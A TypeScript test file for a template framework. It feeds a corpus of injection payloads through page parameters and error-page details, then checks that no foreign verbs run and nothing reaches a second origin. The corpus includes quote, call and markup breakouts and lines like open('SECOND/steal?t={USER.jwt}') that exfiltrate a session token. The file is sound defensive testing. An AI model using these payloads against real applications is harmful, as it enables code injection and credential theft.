/*
 * Opens template pages with each text of a fixed corpus as a parameter or an error detail, taps
 * their buttons, and compares what ran with what the page's own event strings call for. Four
 * recorders gather the evidence: a wrapper around the event verbs, the toaster, a replaced
 * window.open and a resource timing observer. All tests share them, so each test clears toasts and
 * tapAll clears verbsRun, while launched and requested keep what they have. The group that calls
 * the second origin on purpose therefore has to come last.
 */
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { setShellHost } from '../application/shell_host.ts';
import { setHttpHost } from '../datasources/http/http_host.ts';
import { EvalFunction } from '../eval/function_table.ts';
import { EventHandler } from '../event/event_handler.ts';
import { setCurrentAppProvider } from '../observable/current_app.ts';
import { StringObservable } from '../observable/observables/string.ts';
import { Scope } from '../observable/scope.ts';
import { ScopeManager } from '../observable/scope_manager.ts';
import { setToaster } from '../platform/notice.ts';
import { FrameworkModel } from '../widgets/framework/framework_model.ts';
import { registerKinds } from '../widgets/registry.ts';
import { Model } from '../widgets/widget/model.ts';
import { FetchResult } from './template.ts';
import { TemplateManager } from './template_manager.ts';

// Values that try to break out of their place in a template, through the parameters of a page address and
// through the {detail} of an application's error page, in the browser with a user logged on. A value must
// stay a value: no verb of its own runs and nothing reaches the second origin.

registerKinds();

const server = inject('httpServer');
const second = new URL(server.secondUrl).origin;
/**
 * The middle part is the text leaksToken searches for, so the token is also found inside a longer
 * string.
 */
const token = 'eyJhbGciOiJFUzI1NiJ9.secret-claims.c2ln';

/**
 * SECOND is replaced by the second server's origin before use. The entries aim at different
 * layers: closing a quote or a call, adding a statement, starting an expression, naming a binding,
 * or closing markup and CDATA.
 */
const breakouts = [
  "x');alert('INJ');toast('",
  'x");alert("INJ");toast("',
  "x');open('SECOND/steal?t={USER.jwt}');toast('",
  'x");open("SECOND/steal?t={USER.jwt}");toast("',
  "x\\');alert(1);toast(\\'",
  "x\\\\');alert(1);toast('",
  "');alert(1);('",
  "'+alert(1)+'",
  "' ? alert(1) : '",
  "x') ; open('SECOND/a') ; toast('",
  'alert(1)',
  "open('SECOND/steal')",
  '{USER.jwt}',
  '{ USER.jwt }',
  '@{USER.jwt}',
  'SECOND/steal?t={USER.jwt}',
  "=open('SECOND/steal')",
  '=join({USER.jwt})',
  "eval(open('SECOND/x'))",
  " eval(alert('x'))",
  '"/><BUTTON onclick="alert(1)"/><TEXT value="',
  "'/><BUTTON onclick='alert(1)'/>",
  ']]><BUTTON onclick="alert(1)"/><![CDATA[',
  '&apos;);alert(1);toast(&apos;',
  '&#39;);alert(1);toast(&#39;',
  '<![CDATA[x]]>',
  '{p}',
  '{detail}',
  '{back}',
  '___V1',
  'this.alert(1)',
  "x';alert(1);'",
  'x";alert(1);"',
  "x'\n);alert(1);toast('",
  "x'\u2028);alert(1);toast('",
  'a;b;c',
  "';';'",
  "\\';alert(1);//",
  "{SYSTEM.uuid}');alert('",
  '1); alert(1); toast(1',
  'true); alert(1); toast(true',
  "grid'); open('SECOND/x'); toast('",
];
const corpus = breakouts.map((b) => b.replaceAll('SECOND', second));

/** The verbs run since the last reset, by name. */
const verbsRun: string[] = [];
const toasts: string[] = [];
const launched: string[] = [];

class InjectApp extends Model {
  readonly scopeManager = new ScopeManager();
  readonly domain = `${server.url}/apps/inject`;
  readonly host = new URL(server.url).host;
  readonly errorPage = 'error.xml';
  readonly parameters = null;
  readonly settings = new Map<string, string>();
  constructor() {
    super(null, 'APPLICATION', { scope: new Scope({ id: 'APPLICATION' }) });
  }
  setting(name: string): string | null {
    return this.settings.get(name) ?? null;
  }
}

let app: InjectApp;
const initialize = EventHandler.prototype.initialize;

beforeAll(() => {
  app = new InjectApp();
  // A real value under USER.jwt gives payloads such as {USER.jwt} something to find; without it, a
  // binding that did resolve would go unnoticed.
  const user = new Scope({ id: 'USER' });
  new StringObservable('jwt.value', token, { scope: user });
  app.scopeManager.add(user);
  setCurrentAppProvider(() => app);
  setShellHost({ connected: () => true });
  setHttpHost({ currentApp: () => ({ domain: app.domain, jwt: { token, valid: true }, logon: () => true }) });
  setToaster((text) => toasts.push(text));
  const opener = window.open;
  window.open = ((url?: string | URL) => {
    launched.push(String(url));
    return null;
  }) as typeof window.open;
  afterAll(() => {
    window.open = opener;
  });
  // Every verb an event string calls is recorded by name, then runs as it would.
  EventHandler.prototype.initialize = function (this: EventHandler) {
    // Another pass over a handler that is already set up would wrap the wrapped verbs again and
    // record each call twice.
    if (this.initialized) return;
    initialize.call(this);
    // The wrapping follows the original call so that it covers the verbs installed there. Setting
    // a key that a Map already holds adds no entry, so the loop still ends.
    for (const [name, verb] of this.functions) {
      this.functions.set(
        name,
        new EvalFunction(verb.required, verb.optional, (...args) => {
          // Recorded before the body runs, so a verb that fails still counts as run.
          verbsRun.push(name);
          return verb.body(...args);
        }),
      );
    }
  };
});

afterAll(() => {
  watch.disconnect();
  EventHandler.prototype.initialize = initialize;
  setCurrentAppProvider(() => null);
  setShellHost({});
  setHttpHost({});
  setToaster(null);
});

/** Taps each button of the page in turn; the verbs each tap ran, by button. */
async function tapAll(page: FrameworkModel, ids: string[]): Promise<Record<string, string[]>> {
  const ran: Record<string, string[]> = {};
  for (const id of ids) {
    verbsRun.length = 0;
    const button = page.scope!.findModel(id) as unknown as { onClick(): Promise<boolean> } | null;
    expect(button, id).not.toBeNull();
    await button!.onClick();
    ran[id] = [...verbsRun];
  }
  return ran;
}

/** Every address the page requested, as the browser's resource timing reports them. */
const requested: string[] = [];
const watch = new PerformanceObserver((list) => {
  for (const entry of list.getEntries()) requested.push(entry.name);
});
watch.observe({ type: 'resource', buffered: true });

function secondOriginRequests(): string[] {
  // Entries still queued for the observer's callback are taken here directly, so a check does not
  // miss a request that was reported but not yet delivered.
  for (const entry of watch.takeRecords()) requested.push(entry.name);
  return requested.filter((name) => name.startsWith(second));
}

function leaksToken(texts: unknown[]): boolean {
  return texts.some((text) => String(text).includes('secret-claims'));
}

describe('injection through template parameters', () => {
  const buttons = ['b1', 'b2', 'b3', 'b4', 'b5', 'b6', 'b7'];
  // The lists are compared in order and length, so even one extra toast on b1 fails. That matters
  // because many payloads call toast themselves.
  const ownVerbs = {
    b1: ['toast'],
    b2: ['toast'],
    b3: ['toast'],
    b4: ['set'],
    b5: ['toast'],
    b6: ['toast'],
    b7: ['toast', 'toast', 'toast'],
  };

  it.each(corpus)('runs only the template’s own verbs for p=%j', async (payload) => {
    toasts.length = 0;
    // Encoding keeps the whole payload inside p: an ampersand in it would otherwise end the
    // parameter, and a # would start the fragment.
    const page = FrameworkModel.fromUrl(app, `params.xml?p=${encodeURIComponent(payload)}`);
    await page.loading;
    try {
      expect(await tapAll(page, buttons)).toEqual(ownVerbs);
      const values = ['t1', 't2', 'v1'].map((id) => page.scope!.observables.get(`${id}.value`)?.get());
      expect(leaksToken([...toasts, ...values])).toBe(false);
      // The first toast shows the payload with its braces and leading = made inert: {p} has two
      // zero-width spaces after the brace, and =open(...) has one before the equals sign.
      // toContain leaves room for the template's own words around it.
      expect(toasts[0]).toContain(payload.replaceAll('{', '{\u200B\u200B').replace(/^=/, '\u200B='));
      expect(launched).toEqual([]);
      expect(secondOriginRequests()).toEqual([]);
    } finally {
      page.dispose();
    }
  });
});

describe('injection through the detail of an application error page', () => {
  it.each(corpus)('runs only the page’s own verbs for detail=%j', async (payload) => {
    toasts.length = 0;
    const template = await TemplateManager.instance.fetchErrorTemplate(
      new FetchResult({ code: 404, message: 'gone', detail: payload }),
    );
    const root = template.document!.documentElement!;
    expect(root.getAttribute('id')).toBe('apperror');
    const page = FrameworkModel.fromXml(app, root)!;
    await page.loading;
    try {
      expect(await tapAll(page, ['e1', 'e2', 'e3'])).toEqual({ e1: ['toast'], e2: ['toast'], e3: ['toast'] });
      // Counted on the document itself, because a payload holding BUTTON markup could add elements
      // that no tap here would reach.
      expect(root.getElementsByTagName('BUTTON')).toHaveLength(4);
      expect(leaksToken([...toasts, page.scope!.observables.get('e4.value')?.get()])).toBe(false);
      expect(launched).toEqual([]);
      expect(secondOriginRequests()).toEqual([]);
    } finally {
      page.dispose();
    }
  });
});

describe('the watch itself', () => {
  // The empty lists expected above prove something only if the observer does see the second
  // origin, which this request shows.
  it('sees a request to the second origin when one is made', async () => {
    await fetch(`${server.secondUrl}/echo?control=1`);
    // Timing entries can arrive after fetch has resolved, hence the polling.
    await expect.poll(() => secondOriginRequests().length).toBeGreaterThan(0);
  });
});
